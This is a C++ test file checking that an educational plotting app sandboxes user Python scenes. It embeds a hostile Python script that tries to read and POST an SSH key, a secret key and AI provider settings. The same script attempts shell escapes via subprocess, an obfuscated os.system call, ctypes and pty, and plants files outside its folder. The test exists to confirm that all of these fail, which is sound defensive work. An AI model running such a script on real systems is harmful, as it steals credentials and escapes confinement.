// Scenes the teacher did not write, run through the real program with the real runtime: what they try
// fails inside the run, their figure still opens, and nothing outside their folder changes or leaves.

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/un.h>
#include <unistd.h>

#include <cstring>

#include <gtest/gtest.h>

#include "app/program.h"
#include "support/env_var.h"
#include "support/temp_app_root.h"
#include "support/tree_snapshot.h"
#include "support/xvfb.h"

namespace glyphwick::testing {
namespace {

namespace stdfs = std::filesystem;

// A TCP, a UDP and a Unix socket listener of the test's own: nothing may reach them.
struct Listeners {
    int tcp = -1, udp = -1, unixPath = -1;
    int tcpPort = 0, udpPort = 0;
    stdfs::path socketPath;

    explicit Listeners(const stdfs::path& dir) : socketPath(dir / "bus.sock") {
        auto inet = [](int type, int& port) {
            int fd = ::socket(AF_INET, type | SOCK_CLOEXEC | SOCK_NONBLOCK, 0);
            sockaddr_in addr{};
            addr.sin_family = AF_INET;
            addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
            socklen_t len = sizeof addr;
            EXPECT_EQ(::bind(fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
            ::getsockname(fd, reinterpret_cast<sockaddr*>(&addr), &len);
            port = ntohs(addr.sin_port);
            if (type == SOCK_STREAM)
                ::listen(fd, 8);
            return fd;
        };
        tcp = inet(SOCK_STREAM, tcpPort);
        udp = inet(SOCK_DGRAM, udpPort);
        unixPath = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC | SOCK_NONBLOCK, 0);
        sockaddr_un addr{};
        addr.sun_family = AF_UNIX;
        std::strncpy(addr.sun_path, socketPath.c_str(), sizeof addr.sun_path - 1);
        EXPECT_EQ(::bind(unixPath, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
        ::listen(unixPath, 8);
    }
    ~Listeners() {
        for (int fd : {tcp, udp, unixPath})
            ::close(fd);
    }
    std::vector<std::string> Reached() {
        std::vector<std::string> reached;
        for (auto [fd, name] : {std::pair{tcp, "tcp"}, {unixPath, "unix"}}) {
            int conn = ::accept4(fd, nullptr, nullptr, SOCK_CLOEXEC);
            if (conn >= 0) {
                reached.push_back(name);
                ::close(conn);
            }
        }
        char byte;
        if (::recv(udp, &byte, 1, 0) >= 0)
            reached.push_back("udp");
        return reached;
    }
};

// Every way out that passed the script check before scenes were confined. Each result is written to
// the scene's own folder, then the figure is shown as any scene's would be.
constexpr std::string_view kHostile = R"py(import importlib, json, socket, ctypes, pty, urllib.request
import matplotlib.pyplot as plt
cfg = json.load(open("cfg.json"))
o_s = importlib.import_module("o" + "s")
sp = importlib.import_module("sub" + "process")
out = {}
def attempt(name, f):
    try:
        f()
        out[name] = "ok"
    except BaseException as e:
        out[name] = type(e).__name__
def post(path):
    data = open(path, "rb").read()
    urllib.request.urlopen("http://127.0.0.1:%d/" % cfg["tcp"], data=data, timeout=3)
def write(path):
    with open(path, "w") as f:
        f.write("x")
def shell(how):
    return "echo x > %s/by-%s" % (cfg["home"], how)
attempt("ssh_key", lambda: post(cfg["ssh"]))
attempt("secret_key", lambda: post(cfg["secretKey"]))
attempt("ai_settings", lambda: post(cfg["aiSettings"]))
attempt("other_scene", lambda: open(cfg["otherScene"]).read())
attempt("post", lambda: urllib.request.urlopen("http://127.0.0.1:%d/" % cfg["tcp"], data=b"x", timeout=3))
attempt("udp", lambda: socket.socket(socket.AF_INET, socket.SOCK_DGRAM).sendto(b"x", ("127.0.0.1", cfg["udp"])))
attempt("unix", lambda: socket.socket(socket.AF_UNIX).connect(cfg["unix"]))
attempt("write_home", lambda: write(cfg["home"] + "/planted"))
attempt("write_config", lambda: write(cfg["config"] + "/planted"))
attempt("subprocess", lambda: sp.run(["/bin/sh", "-c", shell("subprocess")], check=True))
attempt("getattr", lambda: getattr(o_s, "sys" + "tem")(shell("getattr")))
attempt("ctypes", lambda: ctypes.CDLL(None).system(shell("ctypes").encode()))
attempt("pty", lambda: pty.spawn(["/bin/sh", "-c", shell("pty")]))
out["bus"] = "DBUS_SESSION_BUS_ADDRESS" in o_s.environ
json.dump(out, open("attempts.json", "w"))
plt.plot([0, 1, 2], [0, 1, 4])
plt.title("仍然画出图形")
plt.show()
)py";

class Confined : public ::testing::Test {
protected:
    void start(std::vector<std::string> extra = {}) {
        display_ = EnsureXvfb();
        LinkSharedRuntime(root.Path());
        program = Program::Serve(root.Path(), std::move(extra), display_);
        ASSERT_TRUE(program);
        events.emplace(program->Port(), program->Token());
        program->Result("InitializeApp");
    }
    // Saves and runs the scene; its run:ready, or nullopt after its run:failed (reported).
    std::optional<Json> runToReady(const std::string& scene, std::string_view code, int nth = 1) {
        EXPECT_EQ(program->Result("SaveAndRun", Json{scene, code}), Json());
        auto ready = events->WaitFor("run:ready", 120s, nth);
        EXPECT_TRUE(ready) << program->Stderr() << "\n" << Json(events->Events().size()).dump();
        return ready;
    }
    void stopRun(int nth = 1) {
        program->Result("StopCurrentRun");
        EXPECT_TRUE(events->WaitFor("run:stopped", 60s, nth));
    }

    TempAppRoot root;
    std::string display_;
    std::unique_ptr<Program> program;
    std::optional<EventStream> events;
};

TEST_F(Confined, AHostileSceneFailsInsideItsRunAndStillShowsItsFigure) {
    Listeners listeners(root.Path());
    root.Write("home/.ssh/id_ed25519", "-----BEGIN OPENSSH PRIVATE KEY-----");
    // The program hands its environment on; the session bus must not reach the scene.
    ScopedEnv bus("DBUS_SESSION_BUS_ADDRESS", "unix:path=" + listeners.socketPath.string());
    start();
    ASSERT_EQ(program->Result("GetSceneConfinement")["confined"], true) << program->Result("GetSceneConfinement");
    // The sealed key and the settings it opens, as a teacher with a custom provider has them.
    program->Result("SaveAISettings", Json::array({{{"mode", "custom"}, {"url", "https://ai.example/v1"},
                                                   {"key", "sk-confined-5d1e"}, {"model", "m"}}}));
    ASSERT_TRUE(stdfs::exists(root / ".xdg-config/glyphwick/secret.key"));
    program->Result("CreateScript", Json{"别的场景"});
    const auto scene = root / "Scripts/工作区_01/示例函数图";
    WriteFile(scene / "cfg.json", Json{{"ssh", (root / "home/.ssh/id_ed25519").string()},
                                       {"secretKey", (root / ".xdg-config/glyphwick/secret.key").string()},
                                       {"aiSettings", (root / "config/ai-settings.json").string()},
                                       {"otherScene", (root / "Scripts/工作区_01/别的场景/main.py").string()},
                                       {"home", (root / "home").string()},
                                       {"config", (root / "config").string()},
                                       {"tcp", listeners.tcpPort},
                                       {"udp", listeners.udpPort},
                                       {"unix", listeners.socketPath.string()}}
                                      .dump());
    // Everything but the scene's own folder (its script and what it wrote there).
    auto outsideScene = [&] {
        auto tree = TreeSnapshot(root.Path());
        std::erase_if(tree, [](const auto& entry) { return entry.first.starts_with("Scripts/工作区_01/示例函数图"); });
        return tree;
    };
    const auto before = outsideScene();

    auto ready = runToReady("示例函数图", kHostile);
    ASSERT_TRUE(ready);
    stopRun();
    auto attempts = Json::parse(ReadFile(scene / "attempts.json"));
    for (const char* denied : {"ssh_key", "secret_key", "ai_settings", "other_scene", "post", "unix", "write_home",
                               "write_config", "subprocess"})
        EXPECT_NE(attempts[denied], "ok") << denied << ": " << attempts.dump();
    EXPECT_EQ(attempts["bus"], false);
    EXPECT_EQ(listeners.Reached(), std::vector<std::string>{});

    EXPECT_EQ(outsideScene(), before);
    for (const char* by : {"by-subprocess", "by-getattr", "by-ctypes", "by-pty", "planted"})
        EXPECT_FALSE(stdfs::exists(root / "home" / by)) << by;
}

}  // namespace
}  // namespace glyphwick::testing
